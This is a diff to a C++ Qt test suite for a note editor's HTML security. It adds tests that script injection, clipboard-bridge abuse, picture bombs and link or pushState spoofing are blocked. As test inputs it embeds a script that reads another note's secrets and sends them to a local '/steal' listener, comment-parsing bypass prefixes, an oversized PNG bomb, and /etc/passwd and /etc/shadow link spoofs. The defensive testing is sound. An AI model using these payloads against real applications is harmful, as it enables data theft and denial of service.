@@ -9,6 +9,7 @@
 #include "htmledit/WindowObjectDomScriptable.h"
 #include "settings/AppSettings.h"
 #include "testsupport/BuildPaths.h"
+#include "testsupport/CraftedImages.h"
 #include "testsupport/LogCapture.h"
 #include "widgets/QMainWndBase.h"
 #include "widgets/QMsgBox.h"
@@ -136,7 +137,11 @@ protected:
     // Stores the note and opens it by its entry URL until post-initialisation is done.
     bool open(const QString& sHtml, const QString& sName = QStringLiteral("_~_~_notes.html"))
     {
-        if (!putFile(*pDb, sItem + QLatin1Char('/') + sName, sHtml.toUtf8()))
+        return openBytes(sHtml.toUtf8(), sName);
+    }
+    bool openBytes(const QByteArray& xNote, const QString& sName)
+    {
+        if (!putFile(*pDb, sItem + QLatin1Char('/') + sName, xNote))
             return false;
         pEdit->setCurDocPath(sItem, sName);
         pEdit->loadUrl(pDb->makeUrlForQsfFileToOpenInplace(sItem + QLatin1Char('/') + sName));
@@ -831,8 +836,8 @@ TEST_F(HtmlEdit, AMarkdownPageRunsOnlyTheProgramsScripts)
 
 // The bridge stays for the program's page scripts, but what a document's script could do
 // with it, should one ever run, goes nowhere: no main-window shortcut (Ctrl+Q quit the
-// program), no clipboard command without the user in the editor, no file read through
-// the database's own folder or variables, no clipboard read by the page.
+// program), no clipboard command at all (not even while the user types), no clipboard read
+// by the page.
 TEST_F(HtmlEdit, TheBridgeRunsNoCommandForAPage)
 {
     _CKeyRecordingMainWnd xMain;
@@ -840,26 +845,28 @@ TEST_F(HtmlEdit, TheBridgeRunsNoCommandForAPage)
     ASSERT_TRUE(open(QStringLiteral("<html><body><p id='p'>x</p></body></html>")));
     EXPECT_TRUE(js(QStringLiteral("typeof kvx === 'object'")).toBool()); // for the program's scripts
     // As a document's script would call them, at once after loading.
-    tarnel_test::LogCapture xLog;
     pEdit->jsEval(QStringLiteral("kvx.notifyKeyDown(81, true, false, false, false);"
                                  "kvx.notifyKeyDown(87, true, false, false, false);"
                                  "kvx.notifyKeyDown(27, true, false, false, false);"
                                  "kvx.paste(); kvx.copy(); kvx.cut();"));
     EXPECT_TRUE(xMain.vKeys.isEmpty());
     EXPECT_TRUE(xMain.xView.vCmds.isEmpty());
-    EXPECT_TRUE(xLog.contains(QStringLiteral("Clipboard command refused")));
     // Escape alone still leaves the editor, as the page scripts may hand it on.
     pEdit->jsEval(QStringLiteral("kvx.notifyKeyDown(27, false, false, false, false);"));
     EXPECT_EQ(xMain.vKeys, QList<int>{Qt::Key_Escape});
 
-    // While the user types in the focused editor, the clipboard commands run.
+    // While the user types in the focused editor, a page still has no clipboard command: the
+    // bridge has none.
     pEdit->activateWindow();
     pEdit->setFocus();
     ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->hasFocus(); }));
     caretIn("#p");
     QTest::keyClick(pEdit.get(), Qt::Key_End);
     pEdit->jsEval(QStringLiteral("kvx.paste(); kvx.copy(); kvx.cut();"));
-    EXPECT_EQ(xMain.xView.vCmds, (QList<int>{15, 14, 13}));
+    EXPECT_TRUE(xMain.xView.vCmds.isEmpty());
+    EXPECT_EQ(pEdit->jsEval(QStringLiteral("[typeof kvx.cut, typeof kvx.copy, typeof kvx.paste].join();"))
+                  .toString(),
+              QStringLiteral("undefined,undefined,undefined"));
 
     // The page cannot read the clipboard itself.
     QApplication::clipboard()->setText(QStringLiteral("clipboard secret"));
@@ -907,6 +914,257 @@ TEST_F(HtmlEdit, NoLocalFileThroughTheDatabasesOwnFolderOrVariables)
     for (int i = 1; i <= 4; ++i)
         EXPECT_EQ(widthOf(i), 0) << vSrc.at(i).toStdString();
     EXPECT_EQ(widthOf(5), 8);
+}
+
+// Note starts the engine's parser reads as a whole comment ("<!-->", "<!--->", one ended by
+// "--!>"), an unclosed comment, a processing instruction, a markup declaration, behind
+// byte-order marks or after a document type: the script that follows never runs, in an HTML
+// note or a rich-text note opened in the editor; it reads no other note and sends nothing
+// to the listener. The note still shows. Even a script that ran could not read the other
+// note: the policy allows no request of a script.
+TEST_F(HtmlEdit, NoStartOfANoteLetsItsScriptRun)
+{
+    _CLoopbackRecorder xSink;
+    ASSERT_TRUE(xSink.isListening());
+    const QString sOther = makeItem(*pDb, QStringLiteral("n2"), QStringLiteral("Other"));
+    ASSERT_TRUE(putFile(*pDb, sOther + QStringLiteral("/_~_~_notes.html"), "<p>Bank PIN 1234 password</p>"));
+    const QString sSteal =
+        QStringLiteral(
+            "var x=new XMLHttpRequest(),t='';try{x.open('GET','../n2/_~_~_notes.html',false);x.send();"
+            "t=x.responseText;}catch(e){}window.g_bRan=1;"
+            "new Image().src='%1/steal?'+typeof kvx+encodeURIComponent(t);")
+            .arg(xSink.base());
+    // A comment after the script: a pattern that reads a comment up to the first "-->" would
+    // pass over the script to there.
+    const QByteArray xScript = "<script>" + sSteal.toUtf8() + "</script><!-- -->";
+    const QByteArray xBody = "<html><body><p id='p'>Body text</p></body></html>";
+    const struct
+    {
+        const char* pszName;
+        QByteArray xStart;
+        bool bMet; // the engine meets the script as a script (and refuses it)
+    } vStarts[] = {
+        {"empty comment", "<!-->", true},
+        {"empty comment with a dash", "<!--->", true},
+        {"comment ended by --!>", "<!-- a --!>", true},
+        {"comment open up to the one after the script", "<!-- a ", false},
+        {"processing instruction", "<?x a?>", true},
+        {"markup declaration", "<!x a>", true},
+        {"byte-order mark", kBom + "<!-->", true},
+        {"two byte-order marks", kBom + kBom + "<!-->", true},
+        {"document type, then an empty comment", "<!DOCTYPE html><!-->", true},
+        {"nothing", "", true},
+    };
+    tarnel_test::LogCapture xLog;
+    for (const char* pszName : {"_~_~_notes.html", "_~_~_notes.qrich"}) {
+        for (const auto& c : vStarts) {
+            SCOPED_TRACE(std::string(pszName) + ": " + c.pszName);
+            const int nRefused = xLog.count(QStringLiteral("Content Security Policy"));
+            ASSERT_TRUE(openBytes(c.xStart + xScript + xBody, QLatin1String(pszName)));
+            EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+            EXPECT_TRUE(js(QStringLiteral("typeof kvx === 'object'")).toBool()); // for the program's scripts
+            EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));
+            EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
+            if (c.bMet) {
+                EXPECT_GT(xLog.count(QStringLiteral("Content Security Policy")), nRefused);
+            }
+        }
+    }
+    // As if a script had run anyway: its request for the other note is refused too.
+    const QString sRead = pEdit
+                              ->jsEval(QStringLiteral("var x=new XMLHttpRequest(),t='';try{x.open('GET',"
+                                                      "'../n2/_~_~_notes.html',false);x.send();"
+                                                      "t=x.responseText;}catch(e){t='refused';}t;"))
+                              .toString();
+    EXPECT_FALSE(sRead.contains(QStringLiteral("Bank PIN"))) << sRead.toStdString();
+    EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
+}
+
+// A stored document of a type the program does not render (XHTML, SVG, an unknown type)
+// reaches the main frame as text: its script does not run and the page has no bridge.
+TEST_F(HtmlEdit, OtherTypesAreShownAsTextWithoutTheBridge)
+{
+    _CLoopbackRecorder xSink;
+    ASSERT_TRUE(xSink.isListening());
+    const QString sScript =
+        QStringLiteral("<script>window.g_bRan=1;new Image().src='%1/'+typeof kvx;</script>")
+            .arg(xSink.base());
+    const struct
+    {
+        const char* pszName;
+        QString sDoc;
+        bool bText; // its own text shows (a picture comes as its converted bytes)
+    } vCases[] = {
+        {"page.xhtml",
+         "<html xmlns='http://www.w3.org/1999/xhtml'><body>" + sScript + "<p>Visible</p></body></html>",
+         true},
+        {"page.xht", "<html xmlns='http://www.w3.org/1999/xhtml'><body>" + sScript + "</body></html>", true},
+        {"pic.svg", "<svg xmlns='http://www.w3.org/2000/svg'>" + sScript + "</svg>", false},
+        {"blob.bin", "<html><body>" + sScript + "</body></html>", true},
+    };
+    for (const auto& c : vCases) {
+        SCOPED_TRACE(c.pszName);
+        ASSERT_TRUE(open(c.sDoc, QLatin1String(c.pszName)));
+        EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+        EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("undefined"));
+        if (c.bText) {
+            EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("window.g_bRan=1")));
+        }
+    }
+    EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
+    // An HTML note still gets it.
+    ASSERT_TRUE(open(QStringLiteral("<html><body><p>x</p></body></html>")));
+    EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("object"));
+}
+
+// A picture that declares 20000 x 20000 pixels reaches the page neither as an entry of any
+// name nor inlined in the note, however the data URL is written: an inlined one becomes an
+// empty picture. A picture within the limit still shows.
+TEST_F(HtmlEdit, NoPictureBombByAnyName)
+{
+    const std::string sBomb = tarnel_test::pngDeclaring(20000, 20000);
+    const QByteArray xBomb(sBomb.data(), int(sBomb.size()));
+    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/bomb.bin"), xBomb));
+    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/bomb.png"), xBomb));
+    const QString s64 = QString::fromLatin1(xBomb.toBase64());
+    const QString sOk = QString::fromLatin1(imageBytes(3, 2).toBase64());
+    tarnel_test::LogCapture xLog;
+    ASSERT_TRUE(
+        open(QStringLiteral("<html><body><img id='e1' src='bomb.bin'><img id='e2' src='bomb.png'>"
+                            "<img id='d1' src='data:image/png;base64,%1'>"
+                            "<img id='d2' src='data:application/octet-stream;base64,%1'>"
+                            "<img id='d3' src='d&#97;ta:image/png;base64,%1'>"
+                            "<img id='d4' src='data:image/png;base64,%2'><p id='p'>x</p></body></html>")
+                 .arg(s64, sOk)));
+    const QStringList vIds{QStringLiteral("e1"), QStringLiteral("e2"), QStringLiteral("d1"),
+                           QStringLiteral("d2"), QStringLiteral("d3"), QStringLiteral("d4")};
+    const auto widthOf = [&](const QString& sId) {
+        return js(QStringLiteral("document.getElementById('%1').naturalWidth").arg(sId)).toInt();
+    };
+    ASSERT_TRUE(QTest::qWaitFor([&]() {
+        for (const QString& sId : vIds)
+            if (!js(QStringLiteral("document.getElementById('%1').complete").arg(sId)).toBool())
+                return false;
+        return true;
+    }));
+    EXPECT_EQ(widthOf(QStringLiteral("e1")), 0);
+    EXPECT_EQ(widthOf(QStringLiteral("e2")), 0);
+    for (const char* psz : {"d1", "d2", "d3"})
+        EXPECT_EQ(widthOf(QLatin1String(psz)), 1) << psz; // the empty picture
+    EXPECT_EQ(widthOf(QStringLiteral("d4")), 3);
+    EXPECT_EQ(xLog.count(QStringLiteral("Image refused, its declared size is past the limit:")), 2);
+    EXPECT_EQ(xLog.count(QStringLiteral("Inlined image refused")), 3);
+
+    // Pasted from another program: the same.
+    caretIn("#p");
+    QMimeData xMime;
+    xMime.setHtml(QStringLiteral("<img alt='pasted' src='data:image/png;base64,%1'>").arg(s64));
+    ASSERT_TRUE(pEdit->insertMimeData(&xMime, QStringLiteral("htm")));
+    const QString sPasted = QStringLiteral("document.querySelector('img[alt=pasted]')");
+    ASSERT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("!!") + sPasted).toBool(); }));
+    EXPECT_TRUE(
+        QTest::qWaitFor([&]() { return js(sPasted + QStringLiteral(".naturalWidth")).toInt() == 1; }));
+    EXPECT_EQ(xLog.count(QStringLiteral("Inlined image refused")), 4);
+}
+
+// The links the commands follow are read by the program: a page's setProperty of
+// "sLinkInContext" or "sLinkInSelection" changes nothing; the link at the caret and the one
+// right-clicked count. An Enter is good for the link at the caret only.
+TEST_F(HtmlEdit, TheUsersLinkIsReadByTheProgram)
+{
+    ASSERT_TRUE(open(QStringLiteral(
+        "<html><body><p id='p'>text <a id='a' href='http://127.0.0.1:9/a'>link a</a>"
+        " and <a id='b' href='file:///etc/passwd'>link b</a></p><p id='q'>plain</p></body></html>")));
+    pEdit->setReadonly(false);
+    caretIn("#p");
+    pEdit->jsEval(QStringLiteral("kvx.setProperty('sLinkInContext', 'file:///etc/passwd');"
+                                 "kvx.setProperty('sLinkInSelection', 'file:///etc/shadow');"));
+    EXPECT_FALSE(pEdit->isLinkInContext());
+    EXPECT_EQ(pEdit->getCurrentHyperlink(false), QString());
+    EXPECT_EQ(pEdit->getSelectedHyperlink(false), QString());
+    js(QStringLiteral(
+        "(function(){var r=document.createRange();r.setStart(document.getElementById('a').firstChild,3);"
+        "var s=getSelection();s.removeAllRanges();s.addRange(r);})()"));
+    EXPECT_EQ(pEdit->getCurrentHyperlink(false), QStringLiteral("http://127.0.0.1:9/a"));
+    caretIn("#b", true);
+    EXPECT_EQ(pEdit->getSelectedHyperlink(false), QStringLiteral("file:///etc/passwd"));
+
+    // Enter with the caret in link a: a follows, b does not.
+    const QUrl xA(QStringLiteral("http://127.0.0.1:9/a")), xB(QStringLiteral("file:///etc/passwd"));
+    pEdit->setFocus();
+    js(QStringLiteral(
+        "(function(){var r=document.createRange();r.setStart(document.getElementById('a').firstChild,3);"
+        "var s=getSelection();s.removeAllRanges();s.addRange(r);})()"));
+    QTest::keyClick(pEdit.get(), Qt::Key_Return);
+    EXPECT_FALSE(pEdit->takeUserLinkGesture(xB));
+    js(QStringLiteral(
+        "(function(){var r=document.createRange();r.setStart(document.getElementById('a').firstChild,3);"
+        "var s=getSelection();s.removeAllRanges();s.addRange(r);})()"));
+    QTest::keyClick(pEdit.get(), Qt::Key_Return);
+    EXPECT_TRUE(pEdit->takeUserLinkGesture(xA));
+    EXPECT_FALSE(pEdit->takeUserLinkGesture(xA)); // used up
+    // Enter outside any link: no link at all.
+    caretIn("#q");
+    QTest::keyClick(pEdit.get(), Qt::Key_Return);
+    EXPECT_FALSE(pEdit->takeUserLinkGesture(xA));
+
+    // Viewing: a link the page gave the focus is not the user's either.
+    pEdit->setReadonly(true);
+    js(QStringLiteral("document.getElementById('b').focus();"));
+    QTest::keyClick(pEdit.get(), Qt::Key_Return);
+    EXPECT_FALSE(pEdit->takeUserLinkGesture(xB));
+    pEdit->setReadonly(false);
+
+    // The context menu over link b: the link under the pointer while the menu is up.
+    QString sInMenu;
+    bool bInMenu = false;
+    auto xConn = QObject::connect(pEdit.get(), &QHtmlEditQwk::contextMenuRequest,
+                                  [&](const QPoint&, const _CContextMenuData& d) {
+                                      sInMenu = pEdit->getCurrentHyperlink(false);
+                                      bInMenu = pEdit->isLinkInContext() && d.sLinkInContext == sInMenu;
+                                  });
+    emit pEdit->customContextMenuRequested(
+        pEdit->page()->mainFrame()->findFirstElement(QStringLiteral("#b")).geometry().center());
+    QObject::disconnect(xConn);
+    EXPECT_EQ(sInMenu, QStringLiteral("file:///etc/passwd"));
+    EXPECT_TRUE(bInMenu);
+    EXPECT_FALSE(pEdit->isLinkInContext());
+}
+
+// A page's history.pushState: the engine refuses another host or path (the picker's
+// address), and one that only adds the picker's query moves the frame's URL along, yet the
+// page stays what it is to the program, which checks the frame's host and tag before it
+// runs an internal command. A reload of a URL the page pushed the raw-file flag onto comes
+// as text, without the bridge, so the note's script does not run then either.
+TEST_F(HtmlEdit, PushStateDoesNotMakeANoteTheProgramsPage)
+{
+    ASSERT_TRUE(open(QStringLiteral("<html><body><p>x</p><script>window.g_bRan=1;</script></body></html>")));
+    const QUrl xNote = pEdit->url();
+    tarnel_test::LogCapture xLog;
+    for (const QString& sTo : {CAppWebResource::appResLink(CAppWebResource::s_sDocFmtPicker),
+                               QStringLiteral("file://appres/?id=document-format-picker"),
+                               QStringLiteral("/appres/?id=document-format-picker")}) {
+        pEdit->jsEval(QStringLiteral("history.pushState({}, '', '%1');").arg(sTo));
+        EXPECT_EQ(js(QStringLiteral("location.href")).toString(), xNote.toString()) << sTo.toStdString();
+        EXPECT_EQ(pEdit->url(), xNote) << sTo.toStdString();
+    }
+    EXPECT_EQ(xLog.count(QStringLiteral("SecurityError")), 3);
+    pEdit->jsEval(QStringLiteral("history.pushState({}, '', '?id=document-format-picker');"));
+    EXPECT_TRUE(js(QStringLiteral("location.href"))
+                    .toString()
+                    .endsWith(QStringLiteral("?id=document-format-picker")));
+    EXPECT_EQ(pEdit->url().host(), xNote.host());
+    EXPECT_FALSE(QHtmlEditQwk::isProgramPageUrl(pEdit->url()));
+    EXPECT_TRUE(CAppWebResource::appResTag(pEdit->url()).isEmpty());
+
+    pEdit->jsEval(QStringLiteral("history.pushState({}, '', '?rawfile=1');"));
+    ASSERT_TRUE(CAppWebResource::isRawFile(pEdit->url()));
+    pEdit->_setProperty(QStringLiteral("bDomLoaded"), false);
+    pEdit->reload();
+    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDomLoaded(); }));
+    EXPECT_EQ(js(QStringLiteral("typeof kvx")).toString(), QStringLiteral("undefined"));
+    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+    EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("window.g_bRan=1"))); // the raw note as text
 }
 
 #include "QHtmlEditQwk_test.moc"
